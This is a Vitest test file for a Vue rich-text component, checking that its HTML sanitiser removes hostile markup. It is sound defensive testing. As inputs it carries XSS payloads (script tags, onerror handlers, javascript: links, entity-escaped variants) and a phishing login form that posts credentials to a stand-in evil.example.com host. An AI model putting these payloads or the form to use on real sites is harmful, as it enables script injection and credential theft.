import { describe, expect, it } from 'vitest'
import { mount } from '@vue/test-utils'
import RichText from './RichText.vue'

const render = (content: string) => mount(RichText, { props: { content } }).find('.rich-text').element

describe('RichText', () => {
  it('keeps text, markup and pictures and strips what could run or restyle', () => {
    const body = render(
      '<p>开售<b>公告</b></p>' +
        '<script>window.hacked = 1</script>' +
        '<img src="/a.png" width="1200" onerror="window.hacked = 2">' +
        '<a href="javascript:alert(1)">点我</a>' +
        '<a href="https://example.com/x">官网</a>' +
        '<style>body { display: none }</style>' +
        '<embed src="https://example.com/x.swf">' +
        '<span style="position: fixed; inset: 0">盖住</span>',
    )
    expect(body.querySelector('p')?.innerHTML).toBe('开售<b>公告</b>')
    expect(body.querySelector('script, style, embed')).toBeNull()
    expect(body.querySelector('img')?.getAttribute('src')).toBe('/a.png')
    expect(body.querySelector('img')?.hasAttribute('onerror')).toBe(false)
    const [unsafe, safe] = body.querySelectorAll('a')
    expect(unsafe.hasAttribute('href')).toBe(false)
    expect(unsafe.textContent).toBe('点我')
    expect(safe.getAttribute('href')).toBe('https://example.com/x')
    expect(safe.getAttribute('target')).toBe('_blank')
    expect(body.querySelector('span')?.hasAttribute('style')).toBe(false)
  })

  it('strips form controls, so no credential form posts elsewhere, and keeps their texts', () => {
    const body = render(
      '<form action="https://evil.example.com/steal" method="post"><p>请重新登录</p>' +
        '<input name="mobile" placeholder="手机号"><input type="password" name="pwd">' +
        '<textarea>备注</textarea><select><option>选项一</option></select>' +
        '<button formaction="https://evil.example.com/x">确认</button></form>' +
        '<a href="https://example.com/y" formaction="https://evil.example.com/z">详情</a>',
    )
    expect(body.querySelector('form, input, button, textarea, select, option')).toBeNull()
    expect(body.querySelector('[formaction]')).toBeNull()
    expect(body.querySelector('p')?.textContent).toBe('请重新登录')
    expect(body.textContent).toBe('请重新登录备注选项一确认详情')
  })

  it('decodes entity-escaped markup first, then sanitises what it decodes to', () => {
    const body = render('&lt;h3&gt;规则&lt;/h3&gt;&lt;img src=x onerror=&quot;alert(1)&quot;&gt;&amp;nbsp;')
    expect(body.querySelector('h3')?.textContent).toBe('规则')
    expect(body.querySelector('img')?.hasAttribute('onerror')).toBe(false)
    expect(body.textContent).not.toContain('<h3>')
  })
})
